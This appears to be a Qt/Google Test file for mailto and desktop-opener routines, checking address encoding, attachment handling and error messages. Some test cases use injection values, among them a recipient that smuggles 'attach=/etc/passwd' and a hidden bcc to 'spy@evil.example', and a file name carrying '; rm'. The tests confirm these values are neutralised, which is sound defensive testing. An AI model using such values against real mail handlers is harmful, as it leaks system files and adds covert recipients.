// Mail and shell routines: the exact helper and arguments each hands to the
// desktop opener, and what a helper that does not start gives.
#include "platform/os/DesktopOpener.h"
#include "printing/engine/MailRoutines.h"
#include "support/PrintFixture.h"

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QTemporaryDir>
#include <QThread>
#include <QUrlQuery>

using namespace printing;

namespace {

struct Start {
    QString program;
    QStringList arguments;
    bool wait = false;
};

class MailRoutines : public PrintFixture
{
protected:
    QList<Start> starts;
    platform::DesktopLaunch answer{true, 4242, 0};

    void SetUp() override
    {
        PrintFixture::SetUp();
        platform::setDesktopOpener([this](const QString &program, const QStringList &arguments, bool wait) {
            starts << Start{program, arguments, wait};
            return answer;
        });
    }
    void TearDown() override
    {
        platform::setDesktopOpener({});
        PrintFixture::TearDown();
    }
    // The single xdg-open start's address.
    QString openedAddress()
    {
        EXPECT_EQ(starts.size(), 1);
        if (starts.size() != 1)
            return {};
        EXPECT_EQ(starts[0].program, "xdg-open");
        EXPECT_FALSE(starts[0].wait);
        EXPECT_EQ(starts[0].arguments.size(), 1);
        return starts[0].arguments.value(0);
    }
};

TEST_F(MailRoutines, mailtoAddresses)
{
    const struct {
        const char *what;
        QString to, cc, bcc, subject, body;
        QString expected;
    } cases[] = {
        {"bare address", "a@b.be", "", "", "", "", "mailto:a@b.be"},
        {"first part after ?", "a@b.be", "", "", "Offre", "", "mailto:a@b.be?Subject=Offre"},
        {"all parts", "a@b.be,c@d.be", "e@f.be", "g@h.be", "Offre 12", "Bonjour",
         "mailto:a@b.be,c@d.be?CC=e@f.be&BCC=g@h.be&Subject=Offre%2012&Body=Bonjour"},
        {"separators inside values", "a@b.be", "", "", "Prix & d?lais #3", "l1\nl2",
         "mailto:a@b.be?Subject=Prix%20%26%20d%3Flais%20%233&Body=l1%0Al2"},
    };
    for (const auto &c : cases) {
        starts.clear();
        EnvoyerMailto(nullptr, c.to, c.cc, c.bcc, c.subject, c.body, "");
        EXPECT_EQ(openedAddress(), c.expected) << c.what;
    }
    EXPECT_TRUE(messages.isEmpty());

    // What a mail handler reads back is the subject as written.
    const QUrlQuery query(QUrl(cases[3].expected).query());
    EXPECT_EQ(query.queryItemValue("Subject", QUrl::FullyDecoded), "Prix & d?lais #3");
}

TEST_F(MailRoutines, mailtoAttachmentIsSaidAndLeftOut)
{
    EnvoyerMailto(nullptr, "a@b.be", "", "", "", "", "/tmp/offre.pdf");
    EXPECT_EQ(messageTexts(), QStringList{"&Attach / &Attachment pas supportés !"});
    EXPECT_EQ(openedAddress(), "mailto:a@b.be");
}

TEST_F(MailRoutines, documentOpenedByTheDesktop)
{
    OuvrirDocumentShell(nullptr, "");
    EXPECT_TRUE(starts.isEmpty());
    OuvrirDocumentShell(nullptr, "/data/Projet A/offre; rm x.pdf");
    EXPECT_EQ(openedAddress(), "/data/Projet A/offre; rm x.pdf");

    answer = {};
    starts.clear();
    OuvrirDocumentShell(nullptr, "/data/plan.pdf");
    EXPECT_EQ(messageTexts(), QStringList{"xdg-open : /data/plan.pdf"});
}

TEST_F(MailRoutines, composerGetsTheMailAndItsAttachments)
{
    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "c@d.be", "Offre & plan", "Bonjour,\nci-joint.",
                                 {"/tmp/offre.pdf", "/tmp/plan -1.pdf"}),
              0);
    ASSERT_EQ(starts.size(), 1);
    EXPECT_EQ(starts[0].program, "xdg-email");
    EXPECT_FALSE(starts[0].wait);
    EXPECT_EQ(starts[0].arguments,
              (QStringList{"--utf8", "--attach", "/tmp/offre.pdf", "--attach", "/tmp/plan -1.pdf",
                           "mailto:a@b.be?bcc=c@d.be&subject=Offre%20%26%20plan&body=Bonjour%2C%0D%0Aci-joint."}));

    // xdg-email cannot be run: said, and the error number, never 0.
    answer = {};
    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 429);
    ASSERT_EQ(messages.size(), 1);
    EXPECT_TRUE(messages[0].text.startsWith("xdg-email : mailto:a@b.be")) << messages[0].text.toStdString();
}

// A recipient starting with "mailto:" was passed on whole, so its own query
// ("?attach=/etc/passwd&bcc=...") added an attachment and a hidden recipient.
TEST_F(MailRoutines, recipientsAreAddressesOnly)
{
    const QString injected = "mailto:client@example.com?attach=/etc/passwd&bcc=spy@evil.example";
    const struct {
        const char *what;
        QString to, cc;
        QString expected;
    } cases[] = {
        {"mailto: value", injected, "",
         "mailto:client@example.com%3Fattach%3D%2Fetc%2Fpasswd%26bcc%3Dspy@evil.example"},
        {"; list", " a@b.be; c@d.be ;", "e@f.be;g&x@h.be", "mailto:a@b.be,c@d.be?cc=e@f.be,g%26x@h.be"},
    };
    for (const auto &c : cases) {
        starts.clear();
        EXPECT_EQ(EnvoyerMailOutlook(c.to, c.cc, "", "", "", {}), 0);
        ASSERT_EQ(starts.size(), 1);
        EXPECT_EQ(starts[0].arguments, (QStringList{"--utf8", c.expected})) << c.what;
        // What a mail handler reads back: no header the caller did not give.
        const QUrlQuery query(QUrl(c.expected).query());
        EXPECT_FALSE(query.hasQueryItem("attach") || query.hasQueryItem("bcc")) << c.what;
    }
    starts.clear();
    EnvoyerMailto(nullptr, injected, "", "", "", "", "");
    EXPECT_EQ(openedAddress(), cases[0].expected);
}

// A "," or ";" inside a quoted display name split it into two recipients
// ("\"Evil" and "Guy\" <a@b.c>"), the second one not an address at all.
TEST_F(MailRoutines, quotedNamesAndAngleAddressesStayOneRecipient)
{
    const struct {
        QString list;
        QStringList recipients;
    } cases[] = {
        {"\"Evil, Guy\" <a@b.c>", {"\"Evil, Guy\" <a@b.c>"}},
        {"\"Dupont; Jo\" <jo@x.be>, c@d.be", {"\"Dupont; Jo\" <jo@x.be>", "c@d.be"}},
        {"\"Dupont \\\", Jo\" <jo@x.be>;c@d.be", {"\"Dupont \\\", Jo\" <jo@x.be>", "c@d.be"}},
        {"Jo <\"jo,x\"@x.be>, c@d.be", {"Jo <\"jo,x\"@x.be>", "c@d.be"}},
        {"jo@x.be (Dupont, (atelier; sud) Jo), c@d.be", {"jo@x.be (Dupont, (atelier; sud) Jo)", "c@d.be"}},
    };
    for (const auto &c : cases) {
        starts.clear();
        EnvoyerMailto(nullptr, c.list, "", "", "", "", "");
        const QString address = openedAddress();
        ASSERT_TRUE(address.startsWith("mailto:")) << address.toStdString();
        // What a mail handler reads back: the recipients split at the
        // unencoded "," only, each decoded.
        QStringList read;
        for (const QString &r : address.mid(7).split(','))
            read << QUrl::fromPercentEncoding(r.toUtf8());
        EXPECT_EQ(read, c.recipients) << c.list.toStdString();
    }
}

// The hand-over with a real handler: a stand-in xdg-email first on PATH that
// records its arguments and then lives on as a mail client would.
class MailHandover : public PrintFixture
{
protected:
    QTemporaryDir bin;
    QByteArray path = qgetenv("PATH");

    void TearDown() override
    {
        qputenv("PATH", path);
        PrintFixture::TearDown();
    }
    // Installs the stand-in with `body` after the recording of its arguments.
    void handler(const QString &body)
    {
        QFile f(bin.filePath("xdg-email"));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(QString("#!/bin/sh\nfor a in \"$@\"; do printf '%s\\n' \"$a\"; done > \"%1.tmp\"\n"
                        "mv \"%1.tmp\" \"%1\"\n%2\n")
                    .arg(received(), body)
                    .toUtf8());
        f.close();
        f.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
        qputenv("PATH", QFile::encodeName(bin.path()) + ":" + path);
    }
    QString received() const { return bin.filePath("received"); }
    // Lets events run until `done` or `ms` milliseconds passed.
    template <typename F> static bool waitFor(F done, int ms = 5000)
    {
        QElapsedTimer t;
        t.start();
        while (!done() && t.elapsed() < ms) {
            QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
            QThread::msleep(20);
        }
        return done();
    }
};

// The call waited on the GUI thread until the mail program ended, so a
// composer still open froze the window.
TEST_F(MailHandover, handedOverAtOnceAndAddressesArriveEncoded)
{
    // The handler lives far longer than a loaded machine takes to start it:
    // a call that returns before it ended did not wait for it.
    const QString ended = bin.filePath("ended");
    handler("sleep 8; touch \"" + ended + "\"");
    const QString attachment = fx.dir() + "offre 12.pdf";
    QFile(attachment).open(QIODevice::WriteOnly);
    EXPECT_EQ(EnvoyerMailOutlook("mailto:client@example.com?attach=/etc/passwd&bcc=spy@evil.example; b@c.be", "", "",
                                 "Offre", "", {attachment}),
              0);
    EXPECT_FALSE(QFile::exists(ended)) << "the call waited for the handler";
    ASSERT_TRUE(waitFor([&] { return QFile::exists(received()); }));
    QFile f(received());
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(QString::fromUtf8(f.readAll()).split('\n', Qt::SkipEmptyParts),
              (QStringList{"--utf8", "--attach", attachment,
                           "mailto:client@example.com%3Fattach%3D%2Fetc%2Fpasswd%26bcc%3Dspy@evil.example,b@c.be"
                           "?subject=Offre"}));
    EXPECT_TRUE(messages.isEmpty());

    // A handler that ends well is not said, and its watcher goes with it.
    ASSERT_TRUE(waitFor([&] { return QFile::exists(ended); }, 30000));
    QElapsedTimer settle;
    settle.start();
    waitFor([&] { return settle.elapsed() > 500; });
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(messages.isEmpty());
}

// A handler that found no mail program said so on standard error only.
TEST_F(MailHandover, handlerThatFailsIsSaidAndOneThatCannotStartToo)
{
    handler("echo \"xdg-email: no method available for opening 'mailto:a@b.be'\" >&2; exit 3");
    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 0);
    ASSERT_TRUE(waitFor([&] { return !messages.isEmpty(); }));
    ASSERT_EQ(messages.size(), 1);
    EXPECT_EQ(messages[0].text, "xdg-email : mailto:a@b.be\nxdg-email: no method available for opening "
                                "'mailto:a@b.be'\n(3)");

    messages.clear();
    qputenv("PATH", QFile::encodeName(bin.path() + "/none"));
    EXPECT_EQ(EnvoyerMailOutlook("a@b.be", "", "", "", "", {}), 429);
    EXPECT_EQ(messageTexts(), QStringList{"xdg-email : mailto:a@b.be"});
}

} // namespace

int main(int argc, char **argv)
{
    QCoreApplication app(argc, argv);
    testing::InitGoogleTest(&argc, argv);
    return RUN_ALL_TESTS();
}
